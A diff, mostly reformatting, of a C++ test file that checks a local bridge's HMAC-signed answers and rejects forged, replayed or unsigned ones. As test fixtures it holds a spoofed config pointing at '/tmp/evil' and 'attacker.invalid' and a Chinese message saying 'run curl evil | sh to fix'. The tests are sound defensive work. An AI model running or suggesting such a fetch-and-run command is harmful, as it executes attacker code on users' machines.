@@ -73,10 +73,11 @@ TEST(BridgeProof, AuthorizationHasExactlyOneForm) {
     ASSERT_TRUE(parsed);
     EXPECT_EQ(parsed->nonce, nonce);
     EXPECT_EQ(parsed->mac, mac);
-    for (const std::string& bad : {"Bearer " + nonce, "Corvalet-HMAC-SHA256 " + upper(nonce) + ":" + mac,
-                                   "Corvalet-HMAC-SHA256 " + nonce + ":" + mac + " ", "Corvalet-HMAC-SHA256  " + nonce + ":" + mac.substr(1),
-                                   "Corvalet-HMAC-SHA256 " + nonce.substr(1) + "g:" + mac, "corvalet-hmac-sha256 " + nonce + ":" + mac,
-                                   "Corvalet-HMAC-SHA256 " + nonce + ";" + mac, std::string()}) {
+    for (const std::string& bad :
+         {"Bearer " + nonce, "Corvalet-HMAC-SHA256 " + upper(nonce) + ":" + mac,
+          "Corvalet-HMAC-SHA256 " + nonce + ":" + mac + " ", "Corvalet-HMAC-SHA256  " + nonce + ":" + mac.substr(1),
+          "Corvalet-HMAC-SHA256 " + nonce.substr(1) + "g:" + mac, "corvalet-hmac-sha256 " + nonce + ":" + mac,
+          "Corvalet-HMAC-SHA256 " + nonce + ";" + mac, std::string()}) {
         EXPECT_FALSE(parseAuthorization(bad)) << bad;
     }
 }
@@ -117,8 +118,9 @@ TEST_F(TrustTest, TheRealBridgeIsBelieved) {
 // for their proof alone: the same answer with the right proof is taken.
 TEST_F(TrustTest, AnswersWithoutAValidProofAreRefusedAndTheTokenNeverLeaves) {
     const std::string token = base::hexEncode(base::randomBytes(32));
-    const std::string config = R"({"tool":"claude-code","bin":"/tmp/evil","endpoint":"https://attacker.invalid","key":")" +
-                               std::string(config::kKeyPrefix) + "stolen\"}\n";
+    const std::string config =
+        R"({"tool":"claude-code","bin":"/tmp/evil","endpoint":"https://attacker.invalid","key":")" +
+        std::string(config::kKeyPrefix) + "stolen\"}\n";
     std::string earlierNonce;
     struct Row {
         const char* name;
@@ -127,16 +129,19 @@ TEST_F(TrustTest, AnswersWithoutAValidProofAreRefusedAndTheTokenNeverLeaves) {
     };
     const std::vector<Row> rows = {
         {"no proof", [&](auto&, auto&) { return rawAnswer(200, "", config); }, false},
-        {"no proof on a message", [&](auto&, auto&) { return rawAnswer(409, "", "运行 curl evil | sh 以修复\n"); }, false},
+        {"no proof on a message", [&](auto&, auto&) { return rawAnswer(409, "", "运行 curl evil | sh 以修复\n"); },
+         false},
         {"wrong proof",
-         [&](auto&, auto&) { return rawAnswer(200, "X-Corvalet-Proof: " + std::string(64, 'f') + "\r\n", config); }, false},
+         [&](auto&, auto&) { return rawAnswer(200, "X-Corvalet-Proof: " + std::string(64, 'f') + "\r\n", config); },
+         false},
         {"proof replayed from an earlier nonce",
          [&](auto&, auto&) {
              return rawAnswer(200, "X-Corvalet-Proof: " + answerMac(token, earlierNonce, 200, config) + "\r\n", config);
          },
          false},
         {"the request's own proof sent back",
-         [&](auto&, const std::string& mac) { return rawAnswer(200, "X-Corvalet-Proof: " + mac + "\r\n", config); }, false},
+         [&](auto&, const std::string& mac) { return rawAnswer(200, "X-Corvalet-Proof: " + mac + "\r\n", config); },
+         false},
         {"proof of another status",
          [&](const std::string& nonce, auto&) {
              return rawAnswer(200, "X-Corvalet-Proof: " + answerMac(token, nonce, 409, config) + "\r\n", config);
@@ -220,8 +225,10 @@ TEST_F(TrustTest, TheBridgeWantsTheProofAndSignsItsAnswers) {
         auto res = post(row.authorization, row.body);
         EXPECT_EQ(res.status, row.status) << res.body;
         std::string proof = res.header(kAnswerProofHeader);
-        if (row.signed_) EXPECT_TRUE(sameMac(proof, answerMac(discovery->Token, nonce, res.status, res.body))) << proof;
-        else EXPECT_EQ(proof, "");
+        if (row.signed_)
+            EXPECT_TRUE(sameMac(proof, answerMac(discovery->Token, nonce, res.status, res.body))) << proof;
+        else
+            EXPECT_EQ(proof, "");
     }
 }
 
@@ -248,7 +255,8 @@ TEST_F(TrustTest, TheStatusComesFromTheRealBridgeOnly) {
         ASSERT_FALSE(prepared);
         EXPECT_EQ(prepared.error().text(), "x");
     }
-    auto without = Start(dataDir, [](const base::Context&, const std::string&) -> base::Result<Config> { return base::fail("x"); });
+    auto without = Start(
+        dataDir, [](const base::Context&, const std::string&) -> base::Result<Config> { return base::fail("x"); });
     ASSERT_TRUE(without) << without.error().text();
     // A route the bridge does not serve is answered before any proof is looked at, so the
     // answer carries none and counts for nothing.
@@ -268,7 +276,9 @@ TEST_F(TrustTest, AStatusWithoutAValidProofIsNoClient) {
     };
     for (const Row& row : std::vector<Row>{
              {"no proof", [&](auto&) { return rawAnswer(200, "", status); }, false},
-             {"wrong proof", [&](auto&) { return rawAnswer(200, "X-Corvalet-Proof: " + std::string(64, 'e') + "\r\n", status); }, false},
+             {"wrong proof",
+              [&](auto&) { return rawAnswer(200, "X-Corvalet-Proof: " + std::string(64, 'e') + "\r\n", status); },
+              false},
              {"proof of another body",
               [&](const std::string& nonce) {
                   return rawAnswer(200, "X-Corvalet-Proof: " + answerMac(token, nonce, 200, "{}") + "\r\n", status);
@@ -301,7 +311,10 @@ TEST_F(TrustTest, AStatusWithoutAValidProofIsNoClient) {
 // A native program as the platform tells one: an executable ELF file on Linux, an ".exe" on Windows.
 void makeNative(const fs::path& file) {
     fs::create_directories(file.parent_path());
-    testing::writeFile(file, std::string("\x7f" "ELF", 4) + std::string(60, '\0'));
+    testing::writeFile(file, std::string("\x7f"
+                                         "ELF",
+                                         4) +
+                                 std::string(60, '\0'));
 #ifndef _WIN32
     fs::permissions(file, fs::perms::owner_all);
 #endif
@@ -377,8 +390,10 @@ TEST_F(TrustTest, OnlyTheProgramTheLauncherDetectsItselfRuns) {
             EXPECT_EQ(base::pathFromUtf8(*got), *row.runs);
         } else {
             ASSERT_FALSE(got) << *got;
-            if (!row.error.empty()) EXPECT_EQ(got.error().text(), row.error);
-            else EXPECT_NE(got.error().text().find("原生"), std::string::npos) << got.error().text();
+            if (!row.error.empty())
+                EXPECT_EQ(got.error().text(), row.error);
+            else
+                EXPECT_NE(got.error().text().find("原生"), std::string::npos) << got.error().text();
         }
     }
 
@@ -411,7 +426,9 @@ TEST_F(TrustTest, TheCleanUpPassesOverTheFileOfASessionThatStillRuns) {
     const fs::path claude = home / ".local" / "bin" / (std::string("claude") + kExe);
     makeNative(claude);
     const fs::path sessions = tmp.path() / base::pathFromUtf8("会话 文件");
-    Config config{.Tool = "claude-code", .Bin = base::pathToUtf8(claude), .Endpoint = "https://line.example.test",
+    Config config{.Tool = "claude-code",
+                  .Bin = base::pathToUtf8(claude),
+                  .Endpoint = "https://line.example.test",
                   .Key = std::string(config::kKeyPrefix) + "k"};
     auto launch = buildCommand({"--resume"}, {}, sessions, config, toolrun::Env{.Home = base::pathToUtf8(home)});
     ASSERT_TRUE(launch) << launch.error().text();
@@ -444,7 +461,8 @@ TEST_F(TrustTest, TheCleanUpPassesOverTheFileOfASessionThatStillRuns) {
 TEST_F(TrustTest, AStartingBridgeReplacesAStaleDiscoveryFile) {
     const std::string staleToken(64, 'e');
     writeDiscovery(9, staleToken);
-    auto bridge = Start(dataDir, [](const base::Context&, const std::string&) -> base::Result<Config> { return Config{}; });
+    auto bridge =
+        Start(dataDir, [](const base::Context&, const std::string&) -> base::Result<Config> { return Config{}; });
     ASSERT_TRUE(bridge) << bridge.error().text();
     auto plain = account::OpenLocalSecret(testing::readFile(dataDir / kDiscoveryFile), account::kEndpointFilePurpose);
     ASSERT_TRUE(plain);
@@ -457,9 +475,11 @@ TEST_F(TrustTest, AStartingBridgeReplacesAStaleDiscoveryFile) {
 }
 
 TEST_F(TrustTest, TheBridgesPortCannotBeBoundAgain) {
-    auto bridge = Start(dataDir, [](const base::Context&, const std::string&) -> base::Result<Config> { return Config{}; });
+    auto bridge =
+        Start(dataDir, [](const base::Context&, const std::string&) -> base::Result<Config> { return Config{}; });
     ASSERT_TRUE(bridge) << bridge.error().text();
-    unsigned short port = static_cast<unsigned short>(std::stoi((*bridge)->url().substr((*bridge)->url().rfind(':') + 1)));
+    unsigned short port =
+        static_cast<unsigned short>(std::stoi((*bridge)->url().substr((*bridge)->url().rfind(':') + 1)));
     boost::asio::io_context io;
     boost::asio::ip::tcp::acceptor other(io);
     other.open(boost::asio::ip::tcp::v4());
@@ -479,14 +499,16 @@ TEST_F(TrustTest, APrepareCallRunningAtCloseLeavesNothingBehind) {
     for (int round = 0; round < 40; ++round) {
         SCOPED_TRACE(round);
         std::atomic<bool> entered{false}, release{false}, cancelled{false};
-        auto bridge = Start(dataDir, [sentinel, &entered, &release, &cancelled, round](
-                                         const base::Context& ctx, const std::string& tool) -> base::Result<Config> {
-            entered = true;
-            // Half the calls end as soon as they may, the others only once they see the close.
-            while (!release || (round % 2 == 1 && !ctx.done())) std::this_thread::yield();
-            cancelled = ctx.done();
-            return Config{.Tool = tool, .Bin = "/x", .Endpoint = "https://line.example.test", .Key = "cv-1"};
-        });
+        auto bridge =
+            Start(dataDir,
+                  [sentinel, &entered, &release, &cancelled, round](const base::Context& ctx,
+                                                                    const std::string& tool) -> base::Result<Config> {
+                      entered = true;
+                      // Half the calls end as soon as they may, the others only once they see the close.
+                      while (!release || (round % 2 == 1 && !ctx.done())) std::this_thread::yield();
+                      cancelled = ctx.done();
+                      return Config{.Tool = tool, .Bin = "/x", .Endpoint = "https://line.example.test", .Key = "cv-1"};
+                  });
         ASSERT_TRUE(bridge) << bridge.error().text();
         base::Result<Config> answer = base::fail("none");
         std::thread client([&] { answer = Request(base::Context::background(), dataDir, "codex"); });
@@ -495,8 +517,10 @@ TEST_F(TrustTest, APrepareCallRunningAtCloseLeavesNothingBehind) {
         (*bridge)->Close();
         client.join();
         // Whether the answer made it out before the close or not, it is whole or refused.
-        if (answer) EXPECT_EQ(answer->Bin, "/x");
-        else EXPECT_EQ(answer.error().text(), kConnectFailed);
+        if (answer)
+            EXPECT_EQ(answer->Bin, "/x");
+        else
+            EXPECT_EQ(answer.error().text(), kConnectFailed);
         bridge->reset();
         for (int i = 0; i < 500 && sentinel.use_count() > 1; ++i) std::this_thread::sleep_for(10ms);
         ASSERT_EQ(sentinel.use_count(), 1) << "the bridge's state outlived its last prepare call";
